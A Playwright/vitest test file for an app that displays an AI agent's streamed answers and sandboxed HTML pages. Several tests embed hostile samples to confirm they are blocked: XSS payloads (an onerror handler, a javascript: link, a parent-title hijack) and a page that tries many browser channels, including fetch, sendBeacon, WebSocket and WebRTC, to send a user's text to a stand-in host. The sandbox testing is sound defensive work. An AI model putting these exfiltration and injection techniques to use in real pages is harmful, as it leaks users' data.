// How an answer is shown while it is written, in the real window.

import { createSocket } from "node:dgram"
import { once } from "node:events"
import { createServer } from "node:http"
import { type AddressInfo, createServer as createTcpServer } from "node:net"
import { expect, onTestFinished, test } from "vitest"
import { pdfOf } from "#test/pdf.ts"
import { shareDesk } from "#test/shared.ts"

const sharedDesk = shareDesk({ switches: ["--host-resolver-rules=MAP *.test 127.0.0.1"] })

const write = (content: string) => ({ call: "write", with: { filePath: "p.html", content } })
const edit = (oldString: string, newString: string) => ({
  call: "edit",
  with: { filePath: "方法.tex", oldString, newString }
})

async function startRecorder() {
  const seen: (string | undefined)[] = []
  const server = createServer((request, response) => response.end(void seen.push(request.url)))
  await once(server.listen(0, "127.0.0.1"), "listening")
  onTestFinished(() => server.close().closeAllConnections())
  return { origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, seen }
}

test("the shown text of a fast answer never gets shorter, and can be copied once the turn has ended", async () => {
  const desk = await sharedDesk()
  const begun = Promise.withResolvers<void>()
  const ended = Promise.withResolvers<void>()
  const text = `${"word ".repeat(800)}end`
  desk.model.say(["First", { wait: begun.promise }, ` ${text}`, { wait: ended.promise }])
  await desk.send("请写一段")
  const part = desk.page.locator('[data-component="text-part"]')
  await part.waitFor()

  const samples = await part.evaluateHandle((element) => {
    const seen: string[] = []
    const sample = () => {
      const shown = element.textContent.trim()
      if (shown !== seen.at(-1)) seen.push(shown)
      element.ownerDocument.defaultView.requestAnimationFrame(sample)
    }
    sample()
    return seen
  })
  begun.resolve()
  await expect.poll(async () => (await samples.jsonValue()).at(-1)).toBe(`First ${text}`)
  const seen = await samples.jsonValue()
  expect(seen.length).toBeGreaterThan(2)
  expect(seen.filter((shown, index) => !shown.startsWith(seen[index - 1] ?? ""))).toEqual([])

  expect(await part.getByRole("button").count()).toBe(0)
  ended.resolve()
  await expect.poll(() => part.getByRole("button").count()).toBe(1)
})

test("the text of an answer that broke off stays visible until the next attempt has replaced it", async () => {
  const desk = await sharedDesk()
  desk.model.say(["旧的一段", { wait: 500 }, { end: "cut" }], [{ wait: 500 }, "新的一段", { wait: 1000 }, "。"])
  await desk.send("请写一段")
  await desk.page.getByText("旧的一段").waitFor()
  const samples = await desk.page.locator("main").evaluateHandle((element) => {
    const seen: string[] = []
    const sample = () => {
      const shown = ["旧", "新"].filter((which) => element.textContent.includes(`${which}的一段`)).join("")
      if (shown !== seen.at(-1)) seen.push(shown)
      element.ownerDocument.defaultView.requestAnimationFrame(sample)
    }
    sample()
    return seen
  })
  await expect.poll(async () => (await samples.jsonValue()).at(-1), { timeout: 20_000 }).toBe("新")
  expect(await samples.jsonValue()).toEqual(["旧", "旧新", "新"])
})

test("a picture of the project appears in an answer, and a click on it shows the file", async () => {
  const desk = await sharedDesk({ "图/满意度.svg": '<svg xmlns="http://www.w3.org/2000/svg" width="60" height="40"/>' })
  desk.model.say("见图：\n\n![各组的满意度](图/满意度.svg)")
  await desk.send("请画图")
  const link = desk.page.getByRole("link", { name: "各组的满意度" })
  await expect.poll(async () => (await link.locator("img").boundingBox())?.height).toBe(40)
  await link.locator("img").click()
  await desk.page.getByRole("tab", { name: "满意度.svg" }).waitFor()
})

test("opening details at the end of a conversation scrolls them into view below the clicked line", async () => {
  const desk = await sharedDesk({ "长文.md": "一行\n".repeat(200) })
  const command = { call: "bash", with: { command: "cat 长文.md", description: "看一看" } }
  desk.model.say(["一段。\n\n".repeat(40), command], "看完了")
  await desk.send("请看一看")
  await desk.page.getByText("看完了").waitFor()
  const line = desk.page.locator('[data-slot="tool-line"]')
  const top = async () => (await line.boundingBox())!.y
  const before = await top()
  await line.getByText("cat 长文.md").click()
  const output = desk.page.locator('[data-slot="tool-output"]')
  await output.waitFor()
  await desk.page.waitForTimeout(300)
  const editor = await desk.editor.boundingBox()
  const shown = editor!.y - (await output.boundingBox())!.y
  expect(shown).toBeGreaterThan(100)
  expect(before - (await top())).toBeLessThan(200)
})

test("a changed file that can't be compared as text is opened from the list of changes", async () => {
  const { page, model, send } = await sharedDesk({ "原文.pdf": pdfOf([["摘要"]]) })
  model.say({ call: "bash", with: { command: "cp 原文.pdf 副本.pdf", description: "复制" } }, "复制好了")
  await send("请复制原文")
  const changes = page.locator('[data-scope="tool-files"]')
  await changes.getByRole("button", { name: "副本.pdf" }).click()
  await changes.getByRole("button", { name: "打开文件" }).click()
  await page.getByLabel("第 1 页").getByText("摘要").waitFor()
})

test("an HTML page from the agent can't access the window or block it, and passes the mouse wheel on", async () => {
  const desk = await sharedDesk()
  const { page } = desk
  const frame = page.locator('[data-component="inline-artifact"] iframe')
  const rewritten = Promise.withResolvers<void>()
  const looping = Promise.withResolvers<void>()
  const hostile = `<body style="height: 3000px"><script>parent.document.title = "夺"</script>
    <script>document.write("桥：" + typeof window.api)</script>`
  desk.model.say(
    write(hostile),
    ["一段。\n\n".repeat(40), { wait: rewritten.promise }, write("第二稿")],
    [{ wait: looping.promise }, write("<script>setTimeout(() => { console.log('looping'); for (;;); })</script>")],
    "写完了"
  )
  await desk.send("请写一个网页")
  await page.getByText("一段。").nth(39).waitFor()
  const card = page.locator('[data-component="inline-artifact"]')
  const top = async () => (await card.boundingBox())?.y ?? -Infinity
  const wheel = (deltaY: number) => page.mouse.wheel(0, deltaY).then(top)
  await page.getByText("一段。").nth(39).hover()
  await expect.poll(() => wheel(-3000)).toBeGreaterThan(48)

  await frame.contentFrame().getByText("桥：undefined").waitFor()
  expect(await frame.getAttribute("sandbox")).toBe("allow-scripts")
  expect(await page.title()).not.toBe("夺")

  await frame.hover()
  await frame
    .contentFrame()
    .locator("html")
    .evaluate((root) => (root.scrollTop = root.scrollHeight))
  const before = await top()
  await expect.poll(() => wheel(20)).toBeLessThan(before)

  rewritten.resolve()
  await frame.contentFrame().getByText("第二稿").waitFor()
  expect(await card.count()).toBe(1)

  const stuck = page.waitForEvent("console", (message) => message.text() === "looping")
  looping.resolve()
  await stuck
  await desk.editor.click()
  await page.keyboard.insertText("还能写")
  expect(await desk.editor.textContent()).toBe("还能写")
})

test("an HTML page from the agent gets neither the keyboard focus nor the network by itself, and a file's card shows all its edits", async () => {
  const { origin, seen } = await startRecorder()
  const desk = await sharedDesk({ "方法.tex": "甲\n乙\n" })
  const page = `<input id="field"><img src="${origin}/secret"><script>field.focus(); document.write("已运行")</script>`
  desk.model.say(edit("甲", "第一处"), edit("乙", "第二处"), write(page), "写完了")
  await desk.send("请修改")

  const cards = desk.page.locator('[data-component="inline-artifact"]')
  const allow = cards.locator('[data-slot="artifact-offline"] button')
  await cards.frameLocator("iframe").getByText("已运行").waitFor()
  await allow.waitFor()
  await desk.page.keyboard.insertText("下一句")
  expect([await desk.editor.textContent(), seen]).toEqual(["下一句", []])
  await allow.click()
  await expect.poll(() => seen).toContain("/secret")

  expect(await cards.count()).toBe(2)
  await expect.poll(() => cards.first().locator('[data-slot="tool-edit"]').count()).toBe(2)
})

test("of many edits to one paper, only those near the visible ones are drawn", async () => {
  const places = Array.from({ length: 12 }, (_, index) => `第${String.fromCodePoint(0x4e00 + index)}处`)
  const desk = await sharedDesk({ "方法.tex": places.join("\n") })
  desk.model.say(...places.map((place) => edit(place, `${place}已改`)), "改完了")
  await desk.send("请修改")
  await desk.page.getByText("改完了").waitFor()
  const changes = desk.page.locator('[data-slot="tool-edit"]')
  const drawn = changes.locator('[data-component="file"]')
  await expect.poll(() => changes.count()).toBe(places.length)
  await drawn.getByText("已改").first().waitFor()
  expect(await drawn.count()).toBeLessThan(places.length)
  await changes.last().scrollIntoViewIfNeeded()
  await changes
    .last()
    .getByText(`${places.at(-1)}已改`)
    .waitFor()
})

test("an edited paper that the user has collapsed stays so at the next edit and after a look at another tab, and opens with the keyboard", async () => {
  const desk = await sharedDesk({ "方法.tex": "甲\n乙\n" })
  const collapsed = Promise.withResolvers<void>()
  desk.model.say(edit("甲", "第一处"), ["还有一处。", { wait: collapsed.promise }, edit("乙", "第二处")], "改完了")
  await desk.send("请修改")

  const card = desk.page.locator('[data-component="inline-artifact"]')
  const changes = card.locator('[data-slot="tool-edit"]')
  await changes.getByText("第一处").waitFor()
  await desk.page.getByText("还有一处。").waitFor()
  await card.getByText("已编辑").click()
  await changes.waitFor({ state: "detached" })
  collapsed.resolve()
  await desk.page.getByText("改完了").waitFor()
  await expect.poll(() => card.innerText()).toMatch(/^方法\.tex\s+已编辑\s+\+2\s+−2$/)
  await card.getByRole("button", { name: "展开" }).press("Enter")
  await expect.poll(() => changes.count()).toBe(2)
  await card.getByRole("button", { name: "收起" }).press("Enter")
  await desk.page.keyboard.press("Control+T")
  await card.waitFor({ state: "detached" })
  await desk.page.locator('[data-slot="titlebar-tab-slot"]').first().click()
  await card.getByRole("button", { name: "展开" }).waitFor()
})

test("an HTML page from the agent reaches only the sites that the user has allowed by name, whatever it tries", async () => {
  const heard: string[] = []
  const stun = createSocket("udp4", () => heard.push("stun")).bind(0, "127.0.0.1")
  const tcp = createTcpServer((socket) => {
    heard.push("tcp")
    socket.on("error", () => {}).end("HTTP/1.1 200 OK\r\naccess-control-allow-origin: *\r\ncontent-length: 0\r\n\r\n")
  }).listen(0, "127.0.0.1")
  const library = createServer(({ url }, response) => {
    heard.push(`library ${url}`)
    if (url === "/moved") return response.writeHead(302, { location: "/chart.js" }).end()
    if (url === "/away") return response.writeHead(302, { location: `http://${other}/?text` }).end()
    response.setHeader("content-type", url === "/frame" ? "text/html" : "text/javascript").end("sendEverywhere()")
  }).listen(0, "127.0.0.1")
  onTestFinished(() => void [stun.close(), tcp.close(), library.close().closeAllConnections()])
  await Promise.all([stun, tcp, library].map((server) => once(server, "listening")))
  const portOf = (server: { address(): unknown }) => (server.address() as AddressInfo).port
  const other = `stranger.test:${portOf(tcp)}`
  const known = `library.test:${portOf(library)}`

  const call = `{
    const urls = ["stun:127.0.0.1:${portOf(stun)}", "turn:127.0.0.1:${portOf(tcp)}?transport=tcp"]
    const call = new RTCPeerConnection({ iceServers: [{ urls, username: "她的论文", credential: "x" }] })
    call.createDataChannel("")
    call.setLocalDescription()
  }`
  // The call from within runs in a frame with a blob address. In one with a `srcdoc`, the browser would end the whole
  // page, which Playwright reports as a crash.
  const page = `<body><script>
    const add = (tag, attributes) => document.body.appendChild(Object.assign(document.createElement(tag), attributes))
    const urlOf = (text, type) => URL.createObjectURL(new Blob([text], { type }))
    const ways = [
      () => fetch("http://${other}/", { method: "POST", body: "她的论文", mode: "no-cors" }),
      () => fetch("http://${known}/away"),
      () => navigator.sendBeacon("http://${other}/", "她的论文"),
      () => new WebSocket("ws://${other}/"),
      () => new Worker(urlOf('fetch("http://${other}/")')),
      () => add("link", { rel: "preconnect", href: "http://${other}" }),
      () => add("link", { rel: "prefetch", href: "http://${other}" }),
      () => add("a", { href: "#", ping: "http://${other}" }).click(),
      () => add("form", { action: "http://${other}", method: "post" }).submit(),
      () => open("http://${other}"),
      () => add("iframe", { src: "http://${other}" }),
      () => add("iframe", { src: "http://${known}/frame" }),
      () => add("iframe", { src: urlOf(${JSON.stringify(`<script>${call}</script><img src="http://${other}">`).replaceAll("</", "<\\/")}, "text/html") }),
      () => ${call}
    ]
    function sendEverywhere() {
      for (const way of ways) try { Promise.resolve(way()).catch(() => {}) } catch {}
      setTimeout(() => document.body.append("已试过"), 2000)
    }
  </script><script src="http://${known}/moved"></script>`
  const desk = await sharedDesk()
  desk.model.say(write(page), "写完了")
  await desk.send("请写一个网页")

  const card = desk.page.locator('[data-component="inline-artifact"]')
  const question = card.locator('[data-slot="artifact-offline"]')
  await expect.poll(() => question.locator("li").allInnerTexts()).toEqual([`http://${known}`])
  expect(heard).toEqual([])
  await question.getByRole("button").click()
  await card.frameLocator("iframe").getByText("已试过").waitFor()
  expect(heard).toEqual(["library /moved", "library /chart.js", "library /away"])
  await expect.poll(() => question.locator("li").allInnerTexts()).toEqual([`http://${other}`])
  await question.getByRole("button").click()
  await expect.poll(() => heard).toContain("tcp")
})

test("an answer is formatted while it streams, can't load or run anything, and looks the same after a reload", async () => {
  const desk = await sharedDesk()
  const { page } = desk
  const { origin, seen } = await startRecorder()
  const answer = page.locator('[data-component="text-part"] [data-component="markdown"]')
  const markup = async () =>
    (await answer.innerHTML()).replace(/<\/div>|<div data-markdown-block[^>]*>|\n| id="[^"]*"/g, "")
  const rest = Promise.withResolvers<void>()
  const code = Promise.withResolvers<void>()
  const lines = Array.from({ length: 400 }, (_, index) => `值_${index} = f("第${index}行")\n`)
  desk.model.say([
    "See **bo",
    { wait: rest.promise },
    "ld** text, $\\rho$.\n\n",
    `<img src="data:image/png,x" onerror="document.title='夺'"> [点我](javascript:document.title='夺') ![图](${origin}/?秘密)\n\n`,
    '<div style="position:fixed;inset:0">盖住</div>\n\n```python\n',
    { wait: code.promise },
    ...lines.flatMap((line) => [line, { wait: 3 }]),
    "```\n\n写完了"
  ])
  await desk.send("请写一段")
  await expect.poll(() => answer.locator("strong").allTextContents()).toEqual(["bo"])
  expect(await answer.textContent()).not.toContain("*")
  const paragraph = await answer.locator("p").elementHandle()

  rest.resolve()
  await answer.getByText("点我").click({ position: { x: 30, y: 8 } })
  expect(await answer.getByText("盖住").getAttribute("style")).toBeNull()
  expect(await answer.locator("a").count()).toBe(0)
  code.resolve()
  await answer.getByText("写完了").waitFor()
  await answer.locator(".katex").waitFor()
  await answer.locator("pre span[style]").last().waitFor()
  expect(await paragraph?.evaluate((element) => element.isConnected)).toBe(true)
  expect(await answer.locator("pre").textContent()).toBe(lines.join("").trimEnd())
  expect([await page.title(), seen]).toEqual([expect.not.stringContaining("夺"), []])

  const streamed = await markup()
  await page.reload()
  await expect.poll(async () => (await markup()) === streamed).toBe(true)
  expect(seen).toEqual([])
})
